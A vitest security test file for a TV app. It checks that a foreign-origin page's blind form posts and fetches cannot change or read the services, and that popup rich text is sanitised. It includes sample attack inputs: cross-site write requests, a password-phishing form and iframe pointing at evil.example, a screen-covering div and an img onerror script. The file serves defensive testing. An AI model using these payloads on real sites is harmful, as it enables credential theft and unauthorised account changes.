// What a web page of another origin can do to the services, what hostile rich text can do to the client,
// and a slow session close during a profile switch.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { startFreshHarness, type Harness } from './harness.ts';
import { openProfile, press, tvContext } from './drive.ts';

/**
 * Started once for the whole suite, so sessions, faults and profile use left behind by one test
 * can reach the next.
 */
let harness: Harness;
let foreign: Server;
let foreignBase: string;

beforeAll(async () => {
  harness = await startFreshHarness('security');
  // a page any site on this machine could serve
  foreign = createServer((_request, response) => {
    response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    response.end('<!doctype html><title>elsewhere</title><p>elsewhere</p>');
  });
  // Port 0 lets the system pick a free port. The promise resolves once the server listens, and
  // only then does address() hold the port that the next line reads.
  await new Promise<void>((resolve) => foreign.listen(0, '127.0.0.1', resolve));
  // An origin is scheme, host and port together, so a port of its own is enough to make this page
  // foreign to the services.
  foreignBase = `http://127.0.0.1:${(foreign.address() as AddressInfo).port}/`;
});

afterAll(async () => {
  await new Promise<void>((resolve) => foreign?.close(() => resolve()));
  await harness?.close();
});

/**
 * Posts form fields from Node, where no browser origin rules apply, so the tests can read answers
 * that the foreign page must not get. The status is not checked: an error with a JSON body comes
 * back like any other answer, and a body that is not JSON throws.
 */
async function post(path: string, fields: Record<string, string>): Promise<Record<string, unknown>> {
  const answer = await fetch(new URL(path, harness.base), { method: 'POST', body: new URLSearchParams(fields) });
  return (await answer.json()) as Record<string, unknown>;
}

describe('a page of another origin', () => {
  it('reads nothing and changes nothing through the services, by fetch or by form post', async () => {
    const account = await post('v3/api/login', { username: 'demo', password: 'demo', mac: '00:11:22:33:44:55' });
    const alex = (account.subusers as { uuid: string; name: string }[]).find((profile) => profile.name === 'Alex')!;
    const ids = { userid: String(account.user_id), subuserid: alex.uuid, deviceid: 'aa:bb:cc:dd:ee:ff' };
    // The same ids under the field names v2/login takes; the writes from the page use the
    // lower-case names in ids.
    const loginFields = { Username: 'demo', Password: 'demo', SubuserID: alex.uuid, UserID: String(account.user_id), DeviceID: ids.deviceid };
    // The profile's data before the foreign page acts. The later login uses the same fields and
    // device, so the two answers can be compared whole.
    const before = (await post('v2/login', loginFields)).data as Record<string, unknown>;

    const { page, errors } = await harness.newPage();
    await page.goto(foreignBase);
    // The callback runs inside the page and cannot see the test's variables, which is why base and
    // ids are handed over as an argument.
    const outcome = await page.evaluate(async ({ base, ids }) => {
      // Turns either outcome into a string. A readable answer gives its status and first 40
      // characters, so a failed comparison shows what came through; a fetch the browser rejects
      // gives 'refused'.
      const tryRead = async (path: string, init?: RequestInit) => {
        try {
          const answer = await fetch(base + path, init);
          return `read ${answer.status}: ${(await answer.text()).slice(0, 40)}`;
        } catch {
          return 'refused';
        }
      };
      // With no-cors and a form-encoded body the browser sends the request without a preflight and
      // hides the answer from the script. Such a request does reach the server, so the server
      // itself has to turn it down.
      const form = (fields: Record<string, string>) => ({ method: 'POST', body: new URLSearchParams(fields), mode: 'no-cors' as const });
      // blind writes: the page cannot read their answers, so only the services' state tells
      await fetch(`${base}__control/faults`, { method: 'POST', mode: 'no-cors', body: '{"path":"/player_api.php","kind":"http-error"}' });
      await fetch(`${base}v2/category`, form({ ...ids, contenttype: '0', categoryid: '8' }));
      await fetch(`${base}v2/add/favorite`, form({ ...ids, contenttype: 'channels', contentid: '66' }));
      const frame = document.createElement('iframe');
      // The form targets this frame by name, so its submission navigates the frame. Without it the
      // page itself would navigate away and end this script before the reads.
      frame.name = 'sink';
      document.body.append(frame);
      const formElement = document.createElement('form');
      Object.assign(formElement, { method: 'POST', action: `${base}v2/add/channels_history`, target: 'sink' });
      for (const [name, value] of Object.entries({ ...ids, value: '[66]' })) {
        const input = document.createElement('input');
        Object.assign(input, { type: 'hidden', name, value });
        formElement.append(input);
      }
      document.body.append(formElement);
      // Listening starts before submit(), so the load event of the answer cannot be missed.
      // Waiting for it keeps the state checks from running ahead of the post.
      const posted = new Promise((resolve) => frame.addEventListener('load', resolve, { once: true }));
      formElement.submit();
      await posted;
      return {
        beats: await tryRead('__control/heartbeat/beats'),
        lists: await tryRead('v3/api/get/lists', { method: 'POST', body: new URLSearchParams({ username: 'demo', password: 'demo' }) }),
        login: await tryRead('v3/api/login', { method: 'POST', body: new URLSearchParams({ username: 'demo', password: 'demo' }) }),
      };
    }, { base: harness.base, ids });

    expect(outcome).toEqual({ beats: 'refused', lists: 'refused', login: 'refused' });
    const faults = (await (await fetch(new URL('__control/faults', harness.base))).json()) as { faults: unknown[] };
    expect(faults.faults).toEqual([]);
    const session = await post('v2/login', loginFields);
    // Compares the whole data object, so a change to any field in it fails the test, not just one
    // to a chosen few.
    expect(session.data).toEqual(before);
    // free the profile for the next tests' TV
    await post('v2/connection_close', {
      UserID: String(account.user_id), SubuserID: alex.uuid, DeviceID: ids.deviceid, session_token: String(session.session_token),
    });
    expect(errors).toEqual([]);
  });
});

describe('hostile rich text', () => {
  it('draws style, form, input, iframe and positioned markup as harmless text, while bold and line breaks still work', async () => {
    const ctx = await tvContext(harness);
    const { page, errors } = await harness.newPage(ctx);
    await page.goto(harness.base);
    await page.waitForSelector('[data-testid="login-popup"]');
    // Taken before the popup opens, so the later check compares with the application's own colour
    // and needs no fixed value.
    const background = await page.evaluate(() => getComputedStyle(document.body).backgroundColor);
    await page.evaluate(() => {
      const app = (window as unknown as { tellavox: { main: { showPopup(popup: object): void } } }).tellavox;
      // Each piece of the message would leave its own trace if it stayed live: the style recolours
      // the body, the fixed block covers the screen, and the image's failed load runs a script
      // that sets the page title.
      app.main.showPopup({
        title: 'Notice',
        message: '<b>Sale</b><br><style>body{background:red !important}</style>'
          + '<form action="https://evil.example/"><input name="password" placeholder="Re-enter your password">Re-enter</form>'
          + '<iframe src="https://evil.example/"></iframe>'
          + '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff">Cover</div>'
          + '<img src="x" onerror="document.title=\'hacked\'">',
        buttons: [{ text: 'OK', action: () => {} }],
      });
    });
    const message = page.locator('[data-testid="main-popup"] .popup-message');
    // The popup is drawn after the call returns, so this polls. The checks below read at once and
    // rely on this wait.
    await expect.poll(() => message.locator('b').textContent()).toBe('Sale');
    expect(await message.locator('br').count()).toBeGreaterThan(0);
    // The [style] part matches any element with a style attribute, so the covering block may stay
    // as an element but not keep its position.
    expect(await message.locator('style, form, input, iframe, img, [style]').count()).toBe(0);
    // Text inside removed or stripped elements must survive. A placeholder is an attribute and not
    // text content, so only the form's own words can satisfy this.
    expect(await message.textContent()).toContain('Re-enter');
    expect(await message.textContent()).toContain('Cover');
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).toBe(background);
    expect(await page.title()).not.toBe('hacked');
    expect(errors).toEqual([]);
  });
});

describe('a slow session close', () => {
  it('never freezes the page during a profile switch: keys and timers go on', async () => {
    const ctx = await tvContext(harness);
    const { page, errors } = await harness.newPage(ctx);
    await page.goto(harness.base);
    await openProfile(page);
    await page.waitForSelector('[data-testid="home-screen"]', { timeout: 20_000 });
    // Holds back one close request for 20 seconds. That is longer than each limit below, so the
    // checks pass only if the page does not wait for the close.
    const fault = await fetch(new URL('__control/faults', harness.base), {
      method: 'POST', headers: { 'Content-Type': 'application/json' },
      body: JSON.stringify({ path: '/v2/connection_close', kind: 'delay', ms: 20_000, times: 1 }),
    });
    // The answer's content is not needed; cancelling the body releases the connection.
    await fault.body?.cancel();

    // the bar's last entry is the profile switch
    await press(page, 'ArrowLeft', ...Array<string>(7).fill('ArrowDown'));
    await page.keyboard.press('Enter');
    const switched = Date.now();
    // a page held by a blocking request would answer nothing here until the close came back
    await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 50)));
    // The timer needs 50 ms, so 3 seconds is ample slack, while a page held by the delayed close
    // would come out near 20,000 ms.
    expect(Date.now() - switched).toBeLessThan(3_000);
    // The tiles have to show while the close is still pending, hence a limit well under the delay.
    await page.locator('[data-testid="profile-tile"]').first().waitFor({ timeout: 6_000 });
    // Reads the text of the focused tile, so a changed text proves that the key moved the focus.
    const hovered = () => page.locator('[data-testid="profile-tile"].focused').textContent();
    const first = await hovered();
    const pressed = Date.now();
    await page.keyboard.press('ArrowRight');
    await expect.poll(hovered, { timeout: 3_000 }).not.toBe(first);
    expect(Date.now() - pressed).toBeLessThan(3_000);
    expect(errors).toEqual([]);
  });
});
